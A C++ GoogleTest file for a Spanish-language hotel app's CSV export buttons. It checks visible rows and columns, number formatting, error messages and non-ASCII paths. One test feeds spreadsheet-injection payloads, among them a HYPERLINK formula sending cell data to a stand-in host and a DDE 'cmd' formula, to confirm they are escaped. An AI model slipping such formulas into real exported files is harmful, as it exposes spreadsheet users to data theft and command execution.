/*
 * Tests the Exportar button of the list pages: it writes the table's visible rows and columns to a
 * CSV file chosen through the scripted save dialog, then reports the path or the failure in a
 * message box. The Exportar fixture builds on pruebas::Recepcion, which supplies the hotel and
 * finance data, a temporary folder and the recorded dialogs, and lista finds a page's table. Tests
 * either build the expected rows from the table itself or read the file back with
 * filas_leidas_por_python, checking that formula-like texts get a leading apostrophe, amounts and
 * counts stay numbers, missing figures are empty and paths outside ASCII survive.
 */
#include "soporte/recepcion_prueba.h"

#include "soporte/archivo.h"

#include "piezas_ui/arbol_hotel.h"
#include "piezas_ui/exportar_lista.h"
#include "utils/csv.h"
#include "utils/texto.h"
#include "ventanas_seguras/ruta_texto.h"

#include <QHeaderView>
#include <QLineEdit>

#include <algorithm>

namespace {

using quendal::pruebas::filas_leidas_por_python;
using quendal::pruebas::leer_bytes;

using namespace quendal;
using pruebas::Mostrado;
using pruebas::procesar_eventos;

class Exportar : public pruebas::Recepcion {
protected:
    // Returns the first ArbolHotel under the area, or null; a page with two tables needs a lookup
    // by name, as saldosTree is found below.
    ArbolHotel* lista(const Quendal& v) { return v.area()->findChild<ArbolHotel*>(); }
};

TEST_F(Exportar, la_lista_de_reservas_sale_tal_como_se_ve) {
    const auto h = habitacion("101");
    const auto h2 = habitacion("102");
    reservar(h, 1, 3, "Ana Peña; Ñandú");
    reservar(h2, 2, 5, "Juan O\"Brien 😀");
    reservar(h2, 6, 8, "Luis Otro");
    reservar(h, 7, 9, "Pedro Tapia");
    Quendal v(duenio_);
    v.mostrar_reservas();
    ArbolHotel* tabla = lista(v);
    ASSERT_NE(tabla, nullptr);
    // What the user changed on screen: a search that leaves two rows, a
    // hidden column and a column moved to the front.
    buscar(v.area(), "a");
    tabla->header()->hideSection(tabla->columna("celular"));
    tabla->header()->moveSection(tabla->columna("estado"), 0);
    tabla->topLevelItem(0)->setHidden(true); // filtered on screen: left out

    const auto ruta = carpeta_.ruta() / "reservas.csv";
    dialogos_.elegir_archivo(QString::fromStdString(ruta.string()));
    pulsar(v.area(), "exportarButton");

    // The heading row follows what the screen shows: Estado first because it was moved, and no
    // celular because it is hidden.
    FilasCsv esperado{
        {"Estado", "Habitación", "Huésped", "Check-in previsto", "Check-out previsto", "Personas"}};
    // Starts at 1 because row 0 was hidden, and reads each value through columna() so the visual
    // move of Estado does not change which cell is read.
    for (int i = 1; i < tabla->topLevelItemCount(); ++i) {
        const auto* item = tabla->topLevelItem(i);
        esperado.push_back({item->text(tabla->columna("estado")).toStdString(),
                            item->text(tabla->columna("habitacion")).toStdString(),
                            item->text(tabla->columna("huesped")).toStdString(),
                            item->text(tabla->columna("entrada")).toStdString(),
                            item->text(tabla->columna("salida")).toStdString(),
                            item->text(tabla->columna("personas")).toStdString()});
    }
    ASSERT_EQ(esperado.size(), 3u); // the search left three, one hidden
    EXPECT_EQ(esperado[2][2], "Ana Peña; Ñandú");
    // The third character of a date such as "20/06/2024" is "/".
    EXPECT_EQ(esperado[1][3].substr(2, 1), "/"); // dates as shown, day first
    // Raw bytes are compared with texto_csv of the expected rows, so the quoting of the ';', the
    // '"' and the emoji must match it exactly.
    EXPECT_EQ(leer_bytes(ruta), texto_csv(esperado));
    // The save dialog was offered "reservas.csv" as the file name.
    EXPECT_EQ(dialogos_.de_tipo("guardar").back().texto, "reservas.csv");
    EXPECT_EQ(dialogos_.de_tipo("informacion").back(),
              (Mostrado{"informacion", "Exportar", "Archivo guardado en:\n" + ruta.string()}));
}

TEST_F(Exportar, sin_archivo_no_se_escribe_nada_y_un_fallo_se_muestra) {
    reservar(habitacion("101"), 1, 3, "Ana García");
    Quendal v(duenio_);
    v.mostrar_reservas();
    pulsar(v.area(), "exportarButton"); // the save dialog was closed
    // Closing the save dialog writes nothing and shows no message of either kind.
    EXPECT_TRUE(dialogos_.de_tipo("informacion").empty());
    EXPECT_TRUE(dialogos_.de_tipo("error").empty());

    const auto ruta = carpeta_.ruta() / "no_existe" / "lista";
    dialogos_.elegir_archivo(QString::fromStdString(ruta.string()));
    pulsar(v.area(), "exportarButton");
    // The folder does not exist, so writing fails, and the message names the path with ".csv"
    // added because the chosen name had no extension.
    EXPECT_EQ(
        dialogos_.de_tipo("error").back(),
        (Mostrado{"error", "Error", "No se pudo guardar el archivo " + ruta.string() + ".csv."}));
    EXPECT_TRUE(dialogos_.de_tipo("informacion").empty());
}

} // namespace

namespace {

// Every list page carries "Exportar" wired to its own table: the file holds
// exactly what that table shows.
TEST_F(Exportar, cada_pagina_de_lista_exporta_su_tabla) {
    // Data chosen so each page has rows: an open box, a stay with a deposit, a cancelled stay for
    // the history, an expense, a supplier and a purchase.
    finanzas_.abrir_caja(std::int64_t{100000});
    const auto h = habitacion("101");
    reservar(h, 0, 2, "Ana Peña", 500000, 100000);
    hotel_.cancelar_reserva(reservar(h, 5, 7, "Luis Otro")); // for the history
    finanzas_.registrar_movimiento("EGRESO", "Insumos", "Lavandina; 5 l", std::int64_t{2500},
                                   "Efectivo");
    finanzas_.agregar_proveedor("Lavadero \"Sur\"", "Lavandería");
    finanzas_.registrar_compra(std::nullopt, "Sábanas", std::int64_t{40000});

    struct Pagina {
        const char* nombre;
        void (Quendal::*mostrar)();
        int tablas; // tables with their own button
        // With this data turnos has no rows, so only its heading row is checked.
        bool con_filas;
    };
    const Pagina paginas[] = {
        {"reservas", &Quendal::mostrar_reservas, 1, true},
        {"habitaciones", &Quendal::mostrar_habitaciones, 1, true},
        {"huespedes", &Quendal::mostrar_huespedes, 1, true},
        {"historial", &Quendal::mostrar_historial, 1, true},
        {"caja", &Quendal::mostrar_caja, 1, true},
        {"compras", &Quendal::mostrar_compras, 1, true},
        {"proveedores", &Quendal::mostrar_proveedores, 1, true},
        {"pendientes", &Quendal::mostrar_pendientes_financieros, 2, true},
        {"cierres", &Quendal::mostrar_cierres_financieros, 1, true},
        {"turnos", &Quendal::mostrar_turnos, 1, false},
    };
    Quendal v(duenio_);
    int n = 0;
    for (const Pagina& p : paginas) {
        SCOPED_TRACE(p.nombre);
        (v.*p.mostrar)();
        procesar_eventos();
        // Buttons are found by object name, and the i-th button is paired with the i-th table,
        // which matters on pendientes with its two tables.
        const auto botones = v.area()->findChildren<QPushButton*>("exportarButton");
        const auto tablas = v.area()->findChildren<ArbolHotel*>();
        ASSERT_EQ(botones.size(), p.tablas);
        ASSERT_EQ(tablas.size(), p.tablas);
        for (int i = 0; i < p.tablas; ++i) {
            // ++n gives every export its own file, lista_1.csv onward, so no check reads a file
            // written by an earlier page.
            const auto ruta = carpeta_.ruta() / ("lista_" + std::to_string(++n) + ".csv");
            dialogos_.elegir_archivo(QString::fromStdString(ruta.string()));
            botones[i]->click();
            procesar_eventos();
            const FilasCsv filas = filas_visibles(tablas[i]);
            EXPECT_EQ(leer_bytes(ruta), texto_csv(filas));
            // No column is hidden here, so the heading row has one cell per table column.
            EXPECT_EQ(static_cast<int>(filas.front().size()), tablas[i]->columnCount());
            if (p.con_filas) {
                EXPECT_GT(filas.size(), 1u);
            }
        }
    }
}

} // namespace

namespace {

// Column `titulo` of a file's rows (heading row first), as Python reads it.
std::vector<std::string> columna_leida(const FilasCsv& filas, const std::string& titulo) {
    std::vector<std::string> r;
    // No rows, not even headings, gives an empty column.
    if (filas.empty())
        return r;
    const auto& titulos = filas.front();
    const auto it = std::find(titulos.begin(), titulos.end(), titulo);
    // The heading must match exactly; a missing one records a failure and returns an empty column,
    // so the calling test goes on.
    if (it == titulos.end()) {
        ADD_FAILURE() << "sin columna " << titulo;
        return r;
    }
    const auto c = static_cast<std::size_t>(it - titulos.begin());
    for (std::size_t i = 1; i < filas.size(); ++i)
        r.push_back(c < filas[i].size() ? filas[i][c] : "(falta)");
    return r;
}

// Texts that a spreadsheet would run as formulas reach the file as text, and
// the amounts beside them as numbers it sums: the cash box's movements and
// the guests' balances, exported through their pages and read back.
TEST_F(Exportar, un_texto_como_formula_sale_como_texto_y_un_importe_como_numero) {
    finanzas_.abrir_caja(std::int64_t{100000});
    const struct {
        const char* tipo;
        const char* concepto;
        std::int64_t centavos;
        const char* importe_escrito;
    } movimientos[] = {
        {"INGRESO", "=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver\")", 123450, "1234,50"},
        {"EGRESO", "+1+1", 250, "-2,50"},
        {"INGRESO", "-2+3", 5, "0,05"},
        {"EGRESO", "@SUM(A1:A9)", 100000000, "-1000000,00"},
        {"INGRESO", "=cmd|' /C calc'!A0", 99, "0,99"},
        {"EGRESO", "Lavandina; 5 l", 2500, "-25,00"},
    };
    std::vector<std::string> conceptos, importes;
    for (const auto& m : movimientos) {
        finanzas_.registrar_movimiento(m.tipo, "Insumos", m.concepto, m.centavos, "Efectivo");
        const std::string concepto = m.concepto;
        // Every concept but the plain one is expected with a leading apostrophe, so "+1+1" is read
        // back as "'+1+1".
        conceptos.push_back(concepto.starts_with("Lavandina") ? concepto : "'" + concepto);
        // Amounts read back with a decimal comma and the expense's sign: an EGRESO of 250 centavos
        // reads "-2,50".
        importes.push_back(m.importe_escrito);
    }
    const auto h = habitacion("101");
    // Both the name and the second field of the guest look like formulas; the balances row joins
    // them with a space into one cell that carries a single leading apostrophe.
    hotel_.crear_reserva(h, DatosHuesped("=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver\")", "-2+3"),
                         dia(0), dia(2), 1, "", {}, std::int64_t{500000}, std::int64_t{100000});

    Quendal v(duenio_);
    v.mostrar_caja();
    const auto ruta_caja = carpeta_.ruta() / "caja.csv";
    dialogos_.elegir_archivo(texto_de_ruta(ruta_caja));
    pulsar(v.area(), "exportarButton");
    const FilasCsv caja = filas_leidas_por_python(ruta_caja);
    ASSERT_FALSE(caja.empty());
    EXPECT_EQ(caja.front(), (std::vector<std::string>{"Hora", "Tipo", "Categoría", "Concepto",
                                                      "Forma de pago", "Importe ($)"}));
    // The deposit of the stay is a movement too, a plain income.
    const auto leidos = columna_leida(caja, "Concepto");
    const auto montos = columna_leida(caja, "Importe ($)");
    // One more row than the movements registered, for the stay's deposit.
    ASSERT_EQ(leidos.size(), std::size(movimientos) + 1);
    for (std::size_t i = 0; i < conceptos.size(); ++i) {
        SCOPED_TRACE(conceptos[i]);
        // Rows are found by their concept, not by position, so the order of the movements in the
        // table does not matter.
        const auto it = std::find(leidos.begin(), leidos.end(), conceptos[i]);
        ASSERT_NE(it, leidos.end());
        EXPECT_EQ(montos[static_cast<std::size_t>(it - leidos.begin())], importes[i]);
    }
    // The deposit of 100000 centavos reads "1000,00".
    EXPECT_NE(std::find(montos.begin(), montos.end(), "1000,00"), montos.end()); // the deposit

    v.mostrar_pendientes_financieros();
    const auto ruta_saldos = carpeta_.ruta() / "saldos.csv";
    dialogos_.elegir_archivo(texto_de_ruta(ruta_saldos));
    // The button is searched inside saldosTree's parent, so the balances table is the one exported
    // and not the other table of the page.
    pulsar(v.area()->findChild<ArbolHotel*>("saldosTree")->parentWidget(), "exportarButton");
    const FilasCsv saldos = filas_leidas_por_python(ruta_saldos);
    ASSERT_EQ(saldos.size(), 2u);
    EXPECT_EQ(saldos[0], (std::vector<std::string>{"Habitación", "Huésped", "Llegada", "Total ($)",
                                                   "Abonado ($)", "A cobrar ($)"}));
    // 500000 total and 100000 paid, in centavos, leave 400000 to collect: "5000,00", "1000,00" and
    // "4000,00".
    EXPECT_EQ(saldos[1], (std::vector<std::string>{
                             "101", "'=HYPERLINK(\"http://x.example/?d=\"&A1,\"Ver\") -2+3",
                             "20/06/2024", "5000,00", "1000,00", "4000,00"}));
}

// A box not yet closed has no difference: its cell is empty, not "—", in a
// column of numbers; whole numbers (the persons of a stay) stay numbers.
TEST_F(Exportar, una_cifra_que_falta_queda_vacia_y_los_enteros_son_numeros) {
    finanzas_.abrir_caja(std::int64_t{100000});
    reservar(habitacion("101"), 1, 3, "Ana Peña");
    Quendal v(duenio_);
    v.mostrar_cierres_financieros();
    const auto ruta = carpeta_.ruta() / "cierres.csv";
    dialogos_.elegir_archivo(texto_de_ruta(ruta));
    pulsar(v.area(), "exportarButton");
    const FilasCsv cierres = filas_leidas_por_python(ruta);
    ASSERT_EQ(cierres.size(), 2u);
    EXPECT_EQ(cierres[0],
              (std::vector<std::string>{"Fecha", "Estado", "Ingresos ($)", "Egresos ($)",
                                        "Efectivo esperado ($)", "Diferencia ($)"}));
    // The opening amount of 100000 centavos is the expected cash "1000,00", and the difference of
    // a box still open is an empty cell.
    EXPECT_EQ(cierres[1],
              (std::vector<std::string>{"20/06/2024", "ABIERTA", "0,00", "0,00", "1000,00", ""}));

    v.mostrar_reservas();
    const auto ruta_reservas = carpeta_.ruta() / "reservas.csv";
    dialogos_.elegir_archivo(texto_de_ruta(ruta_reservas));
    pulsar(v.area(), "exportarButton");
    // The count of persons is written as a plain integer, "1", with no decimal part.
    EXPECT_EQ(columna_leida(filas_leidas_por_python(ruta_reservas), "Personas"),
              std::vector<std::string>{"1"});
}

// The chosen file is written where the dialog said, in a folder whose name
// holds letters outside ASCII, and the messages name it as it is.
TEST_F(Exportar, una_carpeta_con_acento_recibe_el_archivo_y_el_mensaje_la_nombra) {
    reservar(habitacion("101"), 1, 3, "Ana Peña");
    // The u8 literal builds the folder name from UTF-8, so "Martín" is the same name on every
    // platform.
    const auto carpeta = carpeta_.ruta() / std::filesystem::path(u8"Martín");
    std::filesystem::create_directory(carpeta);
    Quendal v(duenio_);
    v.mostrar_reservas();

    const auto ruta = carpeta / std::filesystem::path(u8"reservas_señadas.csv");
    // texto_de_ruta turns the path into the text the dialog returns, and ruta_utf8 gives the text
    // the messages are compared with.
    dialogos_.elegir_archivo(texto_de_ruta(ruta));
    pulsar(v.area(), "exportarButton");
    // The heading row and the one reservation.
    EXPECT_EQ(filas_leidas_por_python(ruta).size(), 2u);
    const std::string guardado = dialogos_.de_tipo("informacion").back().texto;
    EXPECT_EQ(guardado, "Archivo guardado en:\n" + ruta_utf8(ruta));
    EXPECT_NE(guardado.find("Martín"), std::string::npos);
    EXPECT_TRUE(guardado.ends_with("reservas_señadas.csv"));

    const auto sin_carpeta = carpeta / "no_existe" / std::filesystem::path(u8"señas.csv");
    dialogos_.elegir_archivo(texto_de_ruta(sin_carpeta));
    pulsar(v.area(), "exportarButton");
    const std::string error = dialogos_.de_tipo("error").back().texto;
    // This name already ends in ".csv", so unlike the earlier failure no extension is added and
    // the message ends with only a period.
    EXPECT_EQ(error, "No se pudo guardar el archivo " + ruta_utf8(sin_carpeta) + ".");
    EXPECT_NE(error.find("Martín"), std::string::npos);
}

} // namespace
